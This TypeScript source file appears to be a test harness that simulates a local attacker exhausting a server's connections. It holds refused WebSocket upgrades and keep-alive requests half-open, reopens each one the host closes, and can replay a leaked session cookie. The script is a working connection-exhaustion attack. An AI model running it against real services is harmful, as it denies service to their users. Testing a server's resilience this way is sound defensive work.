// Another local user's attack on the host's port: it holds refused WebSocket upgrades and
// keep-alive connections open, never closing its end, and opens a new one for each the host
// closes. Reads the host's ADDRESS:PORT on stdin, and the run's key cookie after it when it has
// one (as a leaked cookie would give it); prints what it got once stdin closes.
import net from "node:net";

const [upgrades = "40", keepAlives = "32"] = process.argv.slice(2);
const REOPEN_MS = 250;
const KEEP_ALIVE_MS = 2_000;

const tally = {
  opened: 0,
  closedByHost: 0,
  answers: 0,
  open: 0,
  mostOpen: 0,
  heldMs: [] as number[],
};
const sockets = new Set<net.Socket>();
let stopping = false;

let cookie = "";

function hold(address: string, port: number, kind: "upgrade" | "keep-alive", index: number): void {
  // Half-open on purpose: the host ending its side does not end ours.
  const socket = net.connect({ port, host: address, allowHalfOpen: true });
  sockets.add(socket);
  let timer: NodeJS.Timeout | undefined;
  let connectedAt: number | null = null;
  let lost = false;
  socket.once("connect", () => {
    connectedAt = Date.now();
    tally.opened++;
    tally.open++;
    tally.mostOpen = Math.max(tally.mostOpen, tally.open);
    if (kind === "upgrade") {
      socket.write(
        `GET /channel HTTP/1.1\r\nHost: ${address}:${port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==\r\nSec-WebSocket-Version: 13\r\n${cookie}\r\n`,
      );
      return;
    }
    // Every other one names a wrong host, which a host may answer 421 and keep alive.
    const host = index % 2 === 0 ? `${address}:${port}` : "localhost";
    const ask = () =>
      socket.write(`GET / HTTP/1.1\r\nHost: ${host}\r\nConnection: keep-alive\r\n${cookie}\r\n`);
    ask();
    timer = setInterval(ask, KEEP_ALIVE_MS);
  });
  socket.on("data", (chunk) => {
    tally.answers += chunk.toString("latin1").split("HTTP/1.1 ").length - 1;
  });
  socket.on("error", () => {});
  // The host ended its side (the end) or the connection is gone (the close): the slot is
  // lost, and another connection takes its place.
  const slotLost = () => {
    if (lost) return;
    lost = true;
    clearInterval(timer);
    if (connectedAt !== null) {
      tally.open--;
      tally.heldMs.push(Date.now() - connectedAt);
    }
    if (stopping) return;
    if (connectedAt !== null) tally.closedByHost++;
    socket.destroy();
    sockets.delete(socket);
    setTimeout(() => hold(address, port, kind, index), REOPEN_MS);
  };
  socket.once("end", slotLost);
  socket.once("close", slotLost);
}

process.stdout.write("ready\n");
let input = "";
process.stdin.on("data", (chunk) => {
  input += chunk.toString();
  const line = /^([\d.]+):(\d+)(?: (\S+))?\n/.exec(input);
  if (line === null) return;
  input = "";
  const [, address = "", port = "", key] = line;
  if (key !== undefined) cookie = `Cookie: ${key}\r\n`;
  for (let i = 0; i < Number(upgrades); i++) hold(address, Number(port), "upgrade", i);
  for (let i = 0; i < Number(keepAlives); i++) hold(address, Number(port), "keep-alive", i);
});
process.stdin.on("end", () => {
  stopping = true;
  for (const socket of sockets) socket.destroy();
  const held = tally.heldMs.sort((a, b) => a - b);
  const { heldMs: _, ...counts } = tally;
  process.stdout.write(
    `${JSON.stringify({ ...counts, medianHeldMs: held[Math.floor(held.length / 2)] ?? null })}\n`,
  );
  process.exit(0);
});
